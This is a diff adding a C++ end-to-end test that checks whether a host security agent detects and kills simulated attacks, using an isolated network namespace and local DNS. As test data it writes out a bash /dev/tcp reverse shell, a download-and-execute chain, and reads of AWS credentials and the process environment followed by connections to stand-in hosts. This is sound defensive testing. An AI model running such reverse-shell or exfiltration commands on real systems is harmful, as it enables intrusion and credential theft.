@@ -1,0 +1,635 @@
+// Real attacks on this host, detected end to end: the built korvane runs from
+// a program directory of its own, a stand-in reporting server sets its
+// enforcement level, and real processes complete real chains. "External"
+// hosts live in a network namespace of the test's own (203.0.113.0/24 over a
+// veth pair); a local dnsmasq pair resolves the service names to it and logs
+// its replies where the agent reads them. Everything the test creates (the
+// namespace, the veth pair, the test home, processes) is removed at the end.
+//
+// Needs root (namespaces, audit rules, killing); skips itself otherwise.
+
+#include <gmock/gmock.h>
+#include <gtest/gtest.h>
+
+#include <netinet/in.h>
+#include <sys/socket.h>
+#include <sys/stat.h>
+#include <unistd.h>
+
+#include <cctype>
+#include <cstdlib>
+#include <filesystem>
+#include <fstream>
+#include <map>
+#include <memory>
+#include <optional>
+#include <set>
+#include <sstream>
+#include <string>
+#include <vector>
+
+#include "testing/temp_dir.h"
+#include "tests/e2e/peers.h"
+
+namespace bastrel::e2e {
+namespace {
+
+namespace fs = std::filesystem;
+using Json = nlohmann::ordered_json;
+using ::testing::HasSubstr;
+
+constexpr const char* kKey = "attack-sim-key";
+const std::string kDownloadIp = "203.0.113.5";
+const std::string kWebhookIp = "203.0.113.6";
+const std::string kGithubApiIp = "203.0.113.7";
+const std::string kPypiIp = "203.0.113.8";
+// The system interpreter, not whatever shim PATH finds first.
+constexpr const char* kPython = "/usr/bin/python3";
+constexpr const char* kDnsLog = "/var/log/dnsmasq.log";  // where the agent reads replies
+
+std::string tag() { return std::to_string(::getpid()); }
+
+// Runs a command to its end; true on exit status 0.
+bool run(const std::vector<std::string>& argv, const fs::path& log_dir) {
+  Child child(argv, log_dir / "cmd.out", log_dir / "cmd.err");
+  auto status = child.wait_exit(std::chrono::seconds(30));
+  return status && WIFEXITED(*status) && WEXITSTATUS(*status) == 0;
+}
+
+int free_port(int type) {
+  int fd = ::socket(AF_INET, type | SOCK_CLOEXEC, 0);
+  sockaddr_in addr{};
+  addr.sin_family = AF_INET;
+  addr.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+  ::bind(fd, reinterpret_cast<sockaddr*>(&addr), sizeof addr);
+  socklen_t len = sizeof addr;
+  ::getsockname(fd, reinterpret_cast<sockaddr*>(&addr), &len);
+  ::close(fd);
+  return ntohs(addr.sin_port);
+}
+
+bool alive(int pid) {
+  // A zombie has ended too.
+  std::string stat = read_file("/proc/" + std::to_string(pid) + "/stat");
+  auto close = stat.rfind(')');
+  return close != std::string::npos && stat.size() > close + 2 && stat[close + 2] != 'Z';
+}
+
+// Deletes the audit rules that name a path under `dir` (the agent installs
+// them for the test home and is killed without removing them).
+void remove_audit_rules_naming(const fs::path& dir) {
+  testing::TempDir scratch;
+  Child list({"auditctl", "-l"}, scratch.path() / "rules", scratch.path() / "err");
+  list.wait_exit(std::chrono::seconds(10));
+  for (const auto& line : read_lines(scratch.path() / "rules")) {
+    if (line.find(dir.string() + "/") == std::string::npos) continue;
+    std::istringstream in(line);
+    std::vector<std::string> args{"auditctl"};
+    std::string w;
+    while (in >> w) args.push_back(w);
+    if (args.size() < 2) continue;
+    if (args[1] == "-a")
+      args[1] = "-d";
+    else if (args[1] == "-w")
+      args[1] = "-W";
+    else
+      continue;
+    run(args, scratch.path());
+  }
+}
+
+fs::path fixture_script() { return source_dir() / "tests" / "e2e" / "fixtures" / "attacker.py"; }
+
+// The "external" network: a namespace holding the four service addresses,
+// reached from the host through a veth pair, with the attacker's server in it.
+class ExternalNetwork {
+ public:
+  explicit ExternalNetwork(const fs::path& work) : work_(work) {
+    ns_ = "bst-e2e-" + tag();
+    host_if_ = "bsth" + tag();
+    ns_if_ = "bstn" + tag();
+    std::vector<std::vector<std::string>> steps = {
+        {"ip", "netns", "add", ns_},
+        {"ip", "link", "add", host_if_, "type", "veth", "peer", "name", ns_if_},
+        {"ip", "link", "set", ns_if_, "netns", ns_},
+        {"ip", "addr", "add", "203.0.113.1/24", "dev", host_if_},
+        {"ip", "link", "set", host_if_, "up"},
+        {"ip", "netns", "exec", ns_, "ip", "link", "set", "lo", "up"},
+        {"ip", "netns", "exec", ns_, "ip", "link", "set", ns_if_, "up"},
+    };
+    for (const auto& ip : {kDownloadIp, kWebhookIp, kGithubApiIp, kPypiIp}) {
+      steps.push_back({"ip", "netns", "exec", ns_, "ip", "addr", "add", ip + "/24", "dev", ns_if_});
+    }
+    for (const auto& step : steps) {
+      if (!run(step, work_))
+        throw std::runtime_error("network set-up failed: " + step[1] + " " + step[2]);
+    }
+    server_.emplace(
+        std::vector<std::string>{"ip", "netns", "exec", ns_, kPython, fixture_script().string(),
+                                 "serve", "/bin/sleep", "80", "443"},
+        work_ / "serve.out", work_ / "serve.err");
+    if (!wait_until(
+            [&] { return read_file(work_ / "serve.out").find("serving") != std::string::npos; })) {
+      throw std::runtime_error("attacker server did not start: " + read_file(work_ / "serve.err"));
+    }
+  }
+  ~ExternalNetwork() {
+    server_.reset();
+    run({"ip", "link", "del", host_if_}, work_);
+    run({"ip", "netns", "del", ns_}, work_);
+  }
+
+ private:
+  fs::path work_;
+  std::string ns_, host_if_, ns_if_;
+  std::optional<Child> server_;
+};
+
+// A forwarding dnsmasq that logs its replies to the agent's DNS log, and an
+// upstream one that knows the service names.
+class Resolver {
+ public:
+  explicit Resolver(const fs::path& work) : work_(work) {
+    created_log_ = !fs::exists(kDnsLog);
+    // Opened for appending only: lines of any other resolver stay untouched.
+    { std::ofstream touch(kDnsLog, std::ios::app); }
+    auto hosts = work_ / "hosts";
+    std::ofstream(hosts) << kWebhookIp << " webhook.site\n"
+                         << kGithubApiIp << " api.github.com\n"
+                         << kPypiIp << " pypi.org\n";
+    int upstream = free_port(SOCK_DGRAM);
+    port_ = free_port(SOCK_DGRAM);
+    auto start = [&](int port, std::vector<std::string> extra, const char* name) {
+      std::vector<std::string> argv = {"dnsmasq",
+                                       "--keep-in-foreground",
+                                       "--conf-file=/dev/null",
+                                       "--no-resolv",
+                                       "--no-hosts",
+                                       "--bind-interfaces",
+                                       "--listen-address=127.0.0.1",
+                                       "--pid-file=",
+                                       "--user=root",
+                                       "--port=" + std::to_string(port)};
+      argv.insert(argv.end(), extra.begin(), extra.end());
+      return std::make_unique<Child>(argv, work_ / (std::string(name) + ".out"),
+                                     work_ / (std::string(name) + ".err"));
+    };
+    upstream_ = start(upstream, {"--addn-hosts=" + hosts.string(), "--local-ttl=300"}, "dns-up");
+    forwarder_ = start(port_,
+                       {"--server=127.0.0.1#" + std::to_string(upstream), "--log-queries",
+                        std::string("--log-facility=") + kDnsLog},
+                       "dns-fwd");
+  }
+  ~Resolver() {
+    forwarder_.reset();
+    upstream_.reset();
+    if (created_log_) fs::remove(kDnsLog);
+  }
+  int port() const { return port_; }
+
+ private:
+  fs::path work_;
+  bool created_log_ = false;
+  int port_ = 0;
+  std::unique_ptr<Child> upstream_, forwarder_;
+};
+
+// korvane copied into a program directory of its own and started there
+// against the stand-in server, which answers the arm-state poll with `level`.
+class Agent {
+ public:
+  Agent(ReportingServer& server, const std::string& level) {
+    fs::copy_file(binary_dir() / "agent" / "korvane", dir_.path() / "korvane");
+    server.set_route("/api/arm-state", {200, R"({"level": ")" + level + "\"}"});
+    dir_.write("config.json",
+               R"({"server_url": ")" + server.url() + R"(", "api_key": ")" + kKey + "\"}");
+    child_.emplace(std::vector<std::string>{(dir_.path() / "korvane").string()},
+                   dir_.path() / "korvane.out", dir_.path() / "korvane.err",
+                   std::vector<std::string>{"SSL_CERT_FILE=" + server.cert_file().string()});
+  }
+  ~Agent() { child_.reset(); }
+
+  // Waits until the detector has taken its first snapshot and started its
+  // sources (the DNS tailer's thread is the last to start).
+  bool wait_ready() {
+    if (!wait_until(
+            [&] {
+              return output().find("Chain detector running (21 chains)") != std::string::npos;
+            },
+            std::chrono::seconds(60))) {
+      return false;
+    }
+    return wait_until(
+        [&] {
+          std::error_code ec;
+          for (const auto& t :
+               fs::directory_iterator("/proc/" + std::to_string(child_->pid()) + "/task", ec)) {
+            if (read_file(t.path() / "comm") == "dns-log-tailer\n") return true;
+          }
+          return false;
+        },
+        std::chrono::seconds(60));
+  }
+
+  std::string output() const {
+    return read_file(dir_.path() / "korvane.out") + read_file(dir_.path() / "korvane.err");
+  }
+  std::vector<Json> events(const std::string& type) const {
+    std::vector<Json> out;
+    for (const auto& line : read_lines(dir_.path() / "events.log")) {
+      auto j = Json::parse(line, nullptr, false);
+      if (!j.is_discarded() && j["event_type"] == type) out.push_back(std::move(j));
+    }
+    return out;
+  }
+  // The chain_match events of `chain_id` (of `root_pid` when given).
+  std::vector<Json> matches(const std::string& chain_id, std::optional<int> root_pid = {}) const {
+    std::vector<Json> out;
+    for (auto& e : events("chain_match")) {
+      if (e["data"]["chain_id"] == chain_id && (!root_pid || e["data"]["root_pid"] == *root_pid)) {
+        out.push_back(std::move(e));
+      }
+    }
+    return out;
+  }
+  bool wait_match(const std::string& chain_id, std::optional<int> root_pid = {},
+                  std::chrono::milliseconds timeout = std::chrono::seconds(30)) {
+    return wait_until([&] { return !matches(chain_id, root_pid).empty(); }, timeout);
+  }
+  // Pids reported as killed.
+  std::set<int> killed() const {
+    std::set<int> out;
+    for (const auto& e : events("quarantine_action")) {
+      if (e["data"]["action"] == "process_killed") out.insert(e["data"]["pid"].get<int>());
+    }
+    return out;
+  }
+  bool logged(const std::string& text) const { return output().find(text) != std::string::npos; }
+
+ private:
+  testing::TempDir dir_;
+  std::optional<Child> child_;
+};
+
+// The programs the attacks run under telling names, kept outside every drop
+// directory (the build tree), and the test's scratch space.
+class AttackBin {
+ public:
+  AttackBin() : dir_(binary_dir() / "tests" / "e2e" / ("attack-bin-" + tag())) {
+    fs::remove_all(dir_);
+    fs::create_directories(dir_);
+    for (const char* name : {"nginx", "npm", "mdworker_sh"})
+      fs::copy_file("/bin/bash", dir_ / name);
+    auto python = fs::canonical("/usr/bin/python3");
+    for (const char* name : {"gunicorn", "pip"}) fs::create_symlink(python, dir_ / name);
+  }
+  ~AttackBin() { fs::remove_all(dir_); }
+  std::string path(const std::string& name) const { return (dir_ / name).string(); }
+  const fs::path& dir() const { return dir_; }
+
+ private:
+  fs::path dir_;
+};
+
+// A process family started by the test; killed with its group at the end.
+struct Attack {
+  Attack(const std::vector<std::string>& argv, const fs::path& dir, const std::string& name)
+      : out(dir / (name + ".out")), child(argv, out, dir / (name + ".err")) {}
+  // The pids the attacker program printed after `word`.
+  std::vector<int> pids(const std::string& word) {
+    std::vector<int> out_pids;
+    wait_until([&] { return read_file(out).find(word + " ") != std::string::npos; });
+    std::istringstream in(read_file(out));
+    std::string line;
+    while (std::getline(in, line)) {
+      std::istringstream words(line);
+      std::string w;
+      words >> w;
+      if (w != word) continue;
+      std::string v;
+      while (words >> v) {
+        if (!v.empty() && std::isdigit(static_cast<unsigned char>(v[0])))
+          out_pids.push_back(std::stoi(v));
+      }
+    }
+    return out_pids;
+  }
+  fs::path out;
+  Child child;
+};
+
+// The children of `pid` (first level), from /proc.
+std::vector<int> children_of(int pid) {
+  std::vector<int> out;
+  std::istringstream in(
+      read_file("/proc/" + std::to_string(pid) + "/task/" + std::to_string(pid) + "/children"));
+  int c;
+  while (in >> c) out.push_back(c);
+  return out;
+}
+
+// The first child of `pid` named `name`, waited for.
+int child_named(int pid, const std::string& name) {
+  int found = 0;
+  wait_until([&] {
+    for (int c : children_of(pid)) {
+      if (read_file("/proc/" + std::to_string(c) + "/comm") == name + "\n") {
+        found = c;
+        return true;
+      }
+    }
+    return false;
+  });
+  return found;
+}
+
+class AttackSimulationTest : public ::testing::Test {
+ protected:
+  static void SetUpTestSuite() {
+    if (::geteuid() != 0) return;
+    work_ = new testing::TempDir();
+    bin_ = new AttackBin();
+    server_ = new ReportingServer();
+  }
+  static void TearDownTestSuite() {
+    delete server_;
+    delete bin_;
+    delete work_;
+    server_ = nullptr;
+    bin_ = nullptr;
+    work_ = nullptr;
+  }
+  void SetUp() override {
+    if (::geteuid() != 0) GTEST_SKIP() << "attack simulations need root";
+  }
+
+  // nginx (a copy of bash) starts a shell; returns the family and the shell's pid.
+  std::pair<std::unique_ptr<Attack>, int> web_shell(const std::string& name) {
+    auto attack = std::make_unique<Attack>(
+        std::vector<std::string>{bin_->path("nginx"), "-c", "sh -c 'sleep 300; true'; true"},
+        work_->path(), name);
+    int shell = child_named(attack->child.pid(), "sh");
+    return {std::move(attack), shell};
+  }
+
+  static testing::TempDir* work_;
+  static AttackBin* bin_;
+  static ReportingServer* server_;
+};
+
+testing::TempDir* AttackSimulationTest::work_ = nullptr;
+AttackBin* AttackSimulationTest::bin_ = nullptr;
+ReportingServer* AttackSimulationTest::server_ = nullptr;
+
+// Monitor and annihilation: the web server's shell is reported; only the
+// annihilation level (the chain is of that class) kills it.
+TEST_F(AttackSimulationTest, WebServerShellAtMonitorAndAnnihilation) {
+  for (const std::string level : {"monitor", "annihilation"}) {
+    SCOPED_TRACE(level);
+    Agent agent(*server_, level);
+    ASSERT_TRUE(agent.wait_ready()) << agent.output();
+    auto [attack, shell] = web_shell("web-" + level);
+    ASSERT_GT(shell, 0);
+    ASSERT_TRUE(agent.wait_match("web_server_spawns_shell", shell)) << agent.output();
+    auto match = agent.matches("web_server_spawns_shell", shell).front();
+    EXPECT_EQ(match["severity"], "critical");
+    EXPECT_EQ(match["data"]["matched_events"][0]["extra"]["parent_name"], "nginx");
+    EXPECT_TRUE(
+        agent.logged("[WARNING] CHAIN MATCH: web_server_spawns_shell (sev=critical, root_pid=" +
+                     std::to_string(shell) + ")"));
+    if (level == "monitor") {
+      EXPECT_FALSE(wait_until([&] { return !alive(shell); }, std::chrono::seconds(2)));
+      EXPECT_THAT(agent.killed(), ::testing::IsEmpty());
+      EXPECT_FALSE(agent.logged("ENFORCE"));
+    } else {
+      EXPECT_TRUE(wait_until([&] { return !alive(shell); }, std::chrono::seconds(5)));
+      EXPECT_TRUE(wait_until([&] { return agent.killed().contains(shell); }));
+      EXPECT_TRUE(agent.logged("[WARNING] ENFORCE: killed root_pid=" + std::to_string(shell) +
+                               " (sh) chain=web_server_spawns_shell"));
+      EXPECT_TRUE(alive(attack->child.pid())) << "only the root process is signalled";
+    }
+  }
+}
+
+// Level "all": every attack below is run against one agent; each is killed or
+// spared as its chain and its defensive context say, and nothing else is
+// killed.
+TEST_F(AttackSimulationTest, AttacksAtLevelAll) {
+  // A home with credentials, present before the agent starts so that its
+  // audit rules and file watches cover it.
+  const fs::path home = "/home/bst-e2e-" + tag();
+  fs::create_directories(home / ".aws");
+  fs::create_directories(home / ".ssh");
+  std::ofstream(home / ".aws" / "credentials") << "[default]\naws_access_key_id = AKIAEXAMPLE\n";
+  struct HomeGuard {
+    fs::path p;
+    ~HomeGuard() { fs::remove_all(p); }
+  } home_guard{home};
+
+  ExternalNetwork network(work_->path());
+  Resolver resolver(work_->path());
+  auto* resolver_ = &resolver;
+  std::optional<Agent> agent_holder;
+  struct AuditRulesGuard {
+    fs::path home;
+    ~AuditRulesGuard() { remove_audit_rules_naming(home); }
+  } audit_guard{home};
+  agent_holder.emplace(*server_, "all");
+  Agent& agent = *agent_holder;
+  ASSERT_TRUE(agent.wait_ready()) << agent.output();
+  std::set<int> may_be_killed;
+  const std::string script = fixture_script().string();
+  const fs::path& work = work_->path();
+
+  // web_server_spawns_shell: the shell is killed, nginx is not.
+  {
+    auto [attack, shell] = web_shell("web-all");
+    ASSERT_GT(shell, 0);
+    may_be_killed.insert(shell);
+    ASSERT_TRUE(agent.wait_match("web_server_spawns_shell", shell)) << agent.output();
+    EXPECT_TRUE(wait_until([&] { return agent.killed().contains(shell); })) << agent.output();
+    EXPECT_FALSE(alive(shell));
+    EXPECT_TRUE(alive(attack->child.pid()));
+    auto q = agent.events("quarantine_action").back();
+    EXPECT_EQ(q["severity"], "critical");
+    EXPECT_EQ(q["data"]["process"], "sh");
+    EXPECT_EQ(q["data"]["chain_id"], "web_server_spawns_shell");
+    EXPECT_EQ(q["data"]["physics_violation"], "capability_acquisition");
+  }
+
+  // reverse_shell_connection: an interactive bash on a loopback listener.
+  {
+    int listener = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
+    sockaddr_in addr{};
+    addr.sin_family = AF_INET;
+    addr.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+    ASSERT_EQ(::bind(listener, reinterpret_cast<sockaddr*>(&addr), sizeof addr), 0);
+    ASSERT_EQ(::listen(listener, 4), 0);
+    socklen_t len = sizeof addr;
+    ::getsockname(listener, reinterpret_cast<sockaddr*>(&addr), &len);
+    const std::string port = std::to_string(ntohs(addr.sin_port));
+    Attack attack({"bash", "-c", "bash -i >& /dev/tcp/127.0.0.1/" + port + " 0>&1; true"}, work,
+                  "reverse");
+    int shell = child_named(attack.child.pid(), "bash");
+    ASSERT_GT(shell, 0);
+    may_be_killed.insert(shell);
+    may_be_killed.insert(attack.child.pid());
+    ASSERT_TRUE(agent.wait_match("reverse_shell_connection")) << agent.output();
+    for (const auto& m : agent.matches("reverse_shell_connection")) {
+      int root = m["data"]["root_pid"];
+      EXPECT_TRUE(root == shell || root == attack.child.pid()) << root;
+      EXPECT_TRUE(wait_until([&] { return agent.killed().contains(root); })) << agent.output();
+    }
+    EXPECT_TRUE(wait_until([&] { return !alive(shell); }, std::chrono::seconds(5)));
+    ::close(listener);
+  }
+
+  // A protected name: a reverse-shell command line run by "mdworker_sh".
+  {
+    BlackHole sink;  // a loopback port that accepts
+    const std::string port = sink.url().substr(sink.url().rfind(':') + 1);
+    Attack attack({bin_->path("mdworker_sh"), "-c",
+                   "exec 3<>/dev/tcp/127.0.0.1/" + port + "; sleep 300; true"},
+                  work, "protected");
+    const int pid = attack.child.pid();
+    ASSERT_TRUE(agent.wait_match("reverse_shell_connection", pid)) << agent.output();
+    EXPECT_TRUE(wait_until([&] {
+      return agent.logged("[WARNING] ENFORCE skip (protected): mdworker_sh pid=" +
+                          std::to_string(pid));
+    }));
+    EXPECT_TRUE(alive(pid));
+  }
+
+  // worker_respawn_storm: gunicorn forks ten workers; the first is the root.
+  {
+    Attack attack({bin_->path("gunicorn"), script, "storm", "10"}, work, "storm");
+    auto workers = attack.pids("workers");
+    ASSERT_EQ(workers.size(), 10u);
+    ASSERT_TRUE(agent.wait_match("worker_respawn_storm")) << agent.output();
+    auto m = agent.matches("worker_respawn_storm").front();
+    const int root = m["data"]["root_pid"];
+    EXPECT_THAT(workers, ::testing::Contains(root));
+    EXPECT_EQ(m["severity"], "high");
+    may_be_killed.insert(root);
+    EXPECT_TRUE(wait_until([&] { return agent.killed().contains(root); })) << agent.output();
+    int alive_workers = 0;
+    for (int w : workers) alive_workers += alive(w) ? 1 : 0;
+    EXPECT_EQ(alive_workers, 9);
+  }
+
+  // download_then_execute and download_write_delay_execute: a download from
+  // the "external" host, written into /tmp and run by the downloader's family.
+  {
+    const std::string out = "/tmp/bst-e2e-payload-" + tag();
+    Attack attack({kPython, script, "fetch", kDownloadIp, "80", out, "3"}, work, "fetch");
+    auto pids = attack.pids("fetcher");
+    ASSERT_EQ(pids.size(), 2u);
+    const int fetcher = pids[0];
+    may_be_killed.insert(fetcher);
+    ASSERT_TRUE(agent.wait_match("download_then_execute", fetcher)) << agent.output();
+    ASSERT_TRUE(agent.wait_match("download_write_delay_execute", fetcher)) << agent.output();
+    auto m = agent.matches("download_write_delay_execute", fetcher).front();
+    ASSERT_EQ(m["data"]["matched_events"].size(), 3u);
+    EXPECT_EQ(m["data"]["matched_events"][0]["remote_ip"], kDownloadIp);
+    EXPECT_EQ(m["data"]["matched_events"][1]["file_path"], out);
+    EXPECT_EQ(m["data"]["matched_events"][2]["file_path"], out);
+    EXPECT_TRUE(wait_until([&] { return agent.killed().contains(fetcher); })) << agent.output();
+    EXPECT_TRUE(alive(pids[1])) << "the payload is not the root";
+    fs::remove(out);
+  }
+
+  // HARD_SUPPRESS: the same download run by a program named pip is not reported.
+  {
+    const std::string out = "/tmp/bst-e2e-pip-payload-" + tag();
+    Attack attack({bin_->path("pip"), script, "fetch", kDownloadIp, "80", out, "3"}, work, "pip");
+    auto pids = attack.pids("fetcher");
+    ASSERT_EQ(pids.size(), 2u);
+    // The payload's process shows up in the next polls; give the detector
+    // two full polls after it started before looking.
+    EXPECT_FALSE(wait_until(
+        [&] {
+          for (const auto& e : agent.events("chain_match")) {
+            if (e["data"]["root_pid"] == pids[0]) return true;
+          }
+          return false;
+        },
+        std::chrono::seconds(6)));
+    EXPECT_TRUE(alive(pids[0]));
+    fs::remove(out);
+  }
+
+  // credential_read_c2_egress: a write into the watched .ssh (its writer is
+  // unknown: root pid 0), then an audited read of the AWS credentials, then a
+  // connection to an address the resolver gave for webhook.site.
+  {
+    std::ofstream(home / ".ssh" / "known_hosts") << "example\n";
+    Attack attack({kPython, script, "talk", std::to_string(resolver_->port()), "webhook.site",
+                   "443", "--read", (home / ".aws" / "credentials").string()},
+                  work, "c2");
+    auto pids = attack.pids("talker");
+    ASSERT_EQ(pids.size(), 1u);
+    const int talker = pids[0];
+    may_be_killed.insert(talker);
+    ASSERT_TRUE(agent.wait_match("credential_read_c2_egress", talker)) << agent.output();
+    auto m = agent.matches("credential_read_c2_egress", talker).front();
+    EXPECT_EQ(m["data"]["matched_events"][0]["extra"]["access"], "read");
+    EXPECT_EQ(m["data"]["matched_events"][0]["file_path"],
+              (home / ".aws" / "credentials").string());
+    EXPECT_EQ(m["data"]["matched_events"][1]["dns_host"], "webhook.site");
+    EXPECT_EQ(m["data"]["matched_events"][1]["remote_ip"], kWebhookIp);
+    EXPECT_TRUE(wait_until([&] { return agent.killed().contains(talker); })) << agent.output();
+    // The .ssh write has no known writer: that match is reported, never enforced.
+    EXPECT_TRUE(agent.wait_match("credential_read_c2_egress", 0)) << agent.output();
+    EXPECT_TRUE(
+        wait_until([&] { return agent.logged("[WARNING] ENFORCE skip (self/init): pid=0"); }));
+  }
+
+  // install_hook_github_api_egress: npm's lifecycle shell talks to the
+  // GitHub API host. The API host is a known-good destination, so the match
+  // is reported but not enforce-safe: nothing is killed.
+  {
+    Attack attack({bin_->path("npm"), "-c",
+                   "sh -c '" + std::string(kPython) + " " + script + " talk " +
+                       std::to_string(resolver_->port()) + " api.github.com 443; true'; true"},
+                  work, "npm");
+    int shell = child_named(attack.child.pid(), "sh");
+    ASSERT_GT(shell, 0);
+    ASSERT_TRUE(agent.wait_match("install_hook_github_api_egress", shell)) << agent.output();
+    auto m = agent.matches("install_hook_github_api_egress", shell).front();
+    EXPECT_EQ(m["severity"], "critical");
+    EXPECT_EQ(m["data"]["matched_events"][1]["dns_host"], "api.github.com");
+    EXPECT_TRUE(wait_until([&] {
+      return agent.logged(
+          "chain SOFT_SUPPRESSED (alert only, enforce-unsafe) chain=install_hook_github_api_egress "
+          "root_pid=" +
+          std::to_string(shell));
+    }));
+    EXPECT_TRUE(alive(shell));
+  }
+
+  // pypi.org: an environment harvest, then a connection to an address given
+  // for pypi.org: reported, not enforce-safe, never killed.
+  {
+    Attack attack({kPython, script, "talk", std::to_string(resolver_->port()), "pypi.org", "443",
+                   "--harvest", "/proc/self/environ"},
+                  work, "pypi");
+    auto pids = attack.pids("talker");
+    ASSERT_EQ(pids.size(), 1u);
+    ASSERT_TRUE(agent.wait_match("procfs_environ_harvest_egress", pids[0])) << agent.output();
+    auto m = agent.matches("procfs_environ_harvest_egress", pids[0]).front();
+    EXPECT_EQ(m["data"]["matched_events"][1]["dns_host"], "pypi.org");
+    EXPECT_TRUE(wait_until([&] {
+      return agent.logged(
+          "chain=procfs_environ_harvest_egress root_pid=" + std::to_string(pids[0]) + " signals=");
+    }));
+    EXPECT_TRUE(alive(pids[0]));
+  }
+
+  // Nothing was killed beyond the roots above.
+  for (int pid : agent.killed())
+    EXPECT_TRUE(may_be_killed.contains(pid)) << pid << "\n" << agent.output();
+  EXPECT_FALSE(agent.logged("ENFORCE error"));
+}
+
+}  // namespace
+}  // namespace bastrel::e2e
